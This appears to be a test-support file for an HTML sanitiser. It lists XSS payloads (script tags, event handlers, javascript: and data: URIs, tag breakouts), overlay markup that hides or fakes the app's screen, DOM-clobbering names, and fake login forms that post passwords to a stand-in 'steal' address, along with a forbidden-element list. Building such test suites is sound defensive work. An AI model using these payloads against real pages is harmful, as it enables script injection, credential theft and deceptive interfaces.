// Test support: markup an attacker (or a careless operator) could put into any outside text. Every
// vector that could run code calls `pwn()` (it sets `window.__pwned`); the others try to restyle the
// app, hijack a form or stand in for the app's own elements. Used by the sanitiser's unit test and
// by the browser test that renders them through every field.

const RUN = 'window.__pwned=1';

/** Handlers on elements the profile keeps and on elements it removes. */
const HANDLER_VECTORS = [
  'onerror',
  'onload',
  'onclick',
  'onmouseover',
  'onfocus',
  'onanimationstart',
  'onpointerenter',
  'ontoggle',
].flatMap((handler) => [
  `<img src="x" ${handler}="${RUN}">`,
  `<div ${handler}="${RUN}" tabindex="1" autofocus>text</div>`,
  `<a href="https://example.invalid/" ${handler}="${RUN}">link</a>`,
]);

/** Addresses that would run code or load something that could. */
const ADDRESS_VECTORS = [
  `javascript:${RUN}`,
  `JaVaScRiPt:${RUN}`,
  `java&#x09;script:${RUN}`,
  ` javascript:${RUN}`,
  `&#106;avascript:${RUN}`,
  `data:text/html,<script>${RUN}</script>`,
  `data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+`,
  `vbscript:${RUN}`,
].flatMap((address) => [
  `<a href="${address}">open</a>`,
  `<img src="${address}">`,
  `<form action="${address}"><button>go</button></form>`,
  `<iframe src="${address}"></iframe>`,
]);

const SCRIPT_VECTORS = [
  `<script>${RUN}</script>`,
  `<SCRIPT SRC="data:text/javascript,${RUN}"></SCRIPT>`,
  `<scr<script>ipt>${RUN}</script>`,
  `<svg onload="${RUN}"></svg>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"></animate></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>`,
  `<body onload="${RUN}">`,
  `<object data="data:text/html,<script>${RUN}</script>"></object>`,
  `<embed src="data:text/html,<script>${RUN}</script>">`,
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<details open ontoggle="${RUN}"><summary>x</summary></details>`,
  `<video><source onerror="${RUN}"></video>`,
  `<audio src="x" onerror="${RUN}"></audio>`,
  `<input autofocus onfocus="${RUN}">`,
  `<select autofocus onfocus="${RUN}"></select>`,
  `<textarea autofocus onfocus="${RUN}"></textarea>`,
  `<marquee onstart="${RUN}">x</marquee>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
  `<style><img src="</style><img src=x onerror=${RUN}>"></style>`,
  `<template><img src=x onerror="${RUN}"></template>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<base href="javascript:${RUN}//">`,
  `<link rel="import" href="data:text/html,<script>${RUN}</script>">`,
  `<img src="x" onerror="${RUN}"`,
  `<img src=x:x onerror=${RUN}//`,
  `<!--<img src="--><img src=x onerror=${RUN}//">`,
  `<![CDATA[<img src=x onerror=${RUN}>]]>`,
  `<isindex action="javascript:${RUN}" type="image">`,
  `<a href="#" style="behavior:url(x.htc)">x</a>`,
];

/** Markup that breaks out of the element or attribute it is placed in. */
const BREAKOUT_VECTORS = [
  `</textarea><img src=x onerror="${RUN}">`,
  `</title><img src=x onerror="${RUN}">`,
  `</option></select><img src=x onerror="${RUN}">`,
  `"><img src=x onerror="${RUN}">`,
  `'><img src=x onerror='${RUN}'>`,
  `" onfocus="${RUN}" autofocus x="`,
  `' onmouseover='${RUN}' x='`,
  `</label><img src=x onerror="${RUN}">`,
  `</td></tr></table><img src=x onerror="${RUN}">`,
  `</p></div></section><img src=x onerror="${RUN}">`,
  `</u></p><img src=x onerror="${RUN}">`,
  `</span><script>${RUN}</script>`,
];

/** Markup that would cover or hide the app's screen. */
const OVERLAY_VECTORS = [
  '<style>*{display:none!important}</style>',
  '<style>body{visibility:hidden}</style>',
  '<style>button{opacity:0}</style>',
  '<div style="position:fixed;inset:0;background:#fff;z-index:99999">No defects - vehicle OK</div>',
  '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:9999"></div>',
  '<p style="position:sticky;top:0;height:100vh">x</p>',
  '<div class="vq-overlay">covered</div>',
  '<div class="vq-screen vq-frame">x</div>',
  '<span style="display:block;margin-top:-2000px;height:4000px">x</span>',
  '<div style="transform:scale(100)">x</div>',
  '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" style="position:fixed;top:0;left:0;width:100%;height:100%">',
  '<table style="position:fixed;inset:0"><tr><td>x</td></tr></table>',
  '<link rel="stylesheet" href="data:text/css,*{display:none}">',
  '<svg><style>*{display:none}</style></svg>',
  '<font style="font-size:1000px">x</font>',
  '<table width="5000"><tr><td height="9000">x</td></tr></table>',
];

/** Markup that would take over a form or stand in for the app's own elements. */
const HIJACK_VECTORS = [
  '<form action="https://example.invalid/steal" method="post"><input name="password"><button>Log In</button></form>',
  '<button formaction="https://example.invalid/steal">Submit</button>',
  '<input type="password" placeholder="Password">',
  '<img name="getElementById">',
  '<form name="login_form"><input name="username"></form>',
  '<a id="login_button" href="https://example.invalid/">Log In</a>',
  '<div id="vq-screen">x</div>',
  '<span id="check_buttons">x</span>',
  '<img id="vq-overlay" name="location" src="x">',
  '<p data-vq-action="submit" data-pk="11">x</p>',
  '<a href="https://example.invalid/" target="_self">same window</a>',
  '<a href="https://example.invalid/" target="_top" rel="opener">top window</a>',
];

/** Every vector, each once. */
export const INJECTION_VECTORS: readonly string[] = [
  ...new Set([
    ...SCRIPT_VECTORS,
    ...HANDLER_VECTORS,
    ...ADDRESS_VECTORS,
    ...BREAKOUT_VECTORS,
    ...OVERLAY_VECTORS,
    ...HIJACK_VECTORS,
  ]),
];

/** Elements no outside text may bring in. */
export const FORBIDDEN_ELEMENTS = [
  'script',
  'style',
  'link',
  'meta',
  'base',
  'iframe',
  'frame',
  'object',
  'embed',
  'form',
  'input',
  'button',
  'select',
  'textarea',
  'option',
  'svg',
  'math',
  'template',
  'video',
  'audio',
  'source',
  'details',
  'marquee',
  'noscript',
];
